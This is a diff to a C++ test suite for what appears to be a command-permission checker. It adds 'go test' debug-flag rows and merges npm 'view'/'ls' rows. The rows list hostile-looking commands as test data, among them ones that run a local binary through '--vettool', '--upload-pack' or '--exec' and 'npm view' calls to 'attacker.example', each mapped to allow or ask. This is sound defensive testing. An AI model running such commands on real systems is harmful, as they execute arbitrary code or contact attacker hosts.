@@ -313,6 +313,8 @@ TEST_F(AttackTable, EveryFindingGetsItsDecision) {
       {&kRemembered, "go test -vettool=./x ./...", kAsk},
       {&kRemembered, "go test -o out ./...", kAsk},
       {&kRemembered, "go test -c ./...", kAsk},
+      {&kRemembered, "go test -debug-trace=/tmp/t ./...", kAsk},
+      {&kRemembered, "go test -debug-actiongraph=/tmp/g ./...", kAsk},
       {&kRemembered, "git fetch --upload-pack=./x origin", kAsk},
       {&kRemembered, "git fetch origin", kAllow},
       {&kRemembered, "git rebase --exec ./x main", kAsk},
@@ -330,9 +332,9 @@ TEST_F(AttackTable, EveryFindingGetsItsDecision) {
   Run(rows, clean_);
 }
 
-// npm's registry questions are read-only only for registry names, against the
-// registry the user configured.
-TEST_F(AttackTable, NpmViewIsReadOnlyOnlyForRegistryNames) {
+// npm's rows are read-only only for registry names, against the registry and the
+// folders the user configured.
+TEST_F(AttackTable, NpmRowsAreReadOnlyOnlyForRegistryNames) {
   const std::vector<Row> rows = {
       {&kNoRules, "npm view http://attacker.example/secret.tgz", kAsk},
       {&kNoRules, "npm view https://attacker.example/x", kAsk},
@@ -352,11 +354,8 @@ TEST_F(AttackTable, NpmViewIsReadOnlyOnlyForRegistryNames) {
       {&kNoRules, "npm info lodash", kAllow},
       {&kNoRules, "npm outdated --json", kAllow},
       {&kNoRules, "npm audit", kAllow},
-  };
-  Run(rows, clean_);
-  // "npm ls" reads the same configuration: options and a project ".npmrc" choose
-  // the folders it writes logs into and the registry it may contact.
-  const std::vector<Row> ls_rows = {
+      // "npm ls" reads the same configuration: options and a project ".npmrc"
+      // choose the folders it writes logs into and the registry it may contact.
       {&kNoRules, "npm ls", kAllow},
       {&kNoRules, "npm list --json --all --depth=2", kAllow},
       {&kNoRules, "npm ls lodash @scope/pkg", kAllow},
@@ -367,7 +366,7 @@ TEST_F(AttackTable, NpmViewIsReadOnlyOnlyForRegistryNames) {
       {&kNoRules, "npm ls http://127.0.0.1:9/x.tgz", kAsk},
       {&kNoRules, "cd sub && npm ls", kAsk},
   };
-  Run(ls_rows, clean_);
+  Run(rows, clean_);
   // A project ".npmrc" may name any host as the registry and any folder for logs;
   // an unknown workspace may hold one.
   const std::vector<Row> elsewhere = {
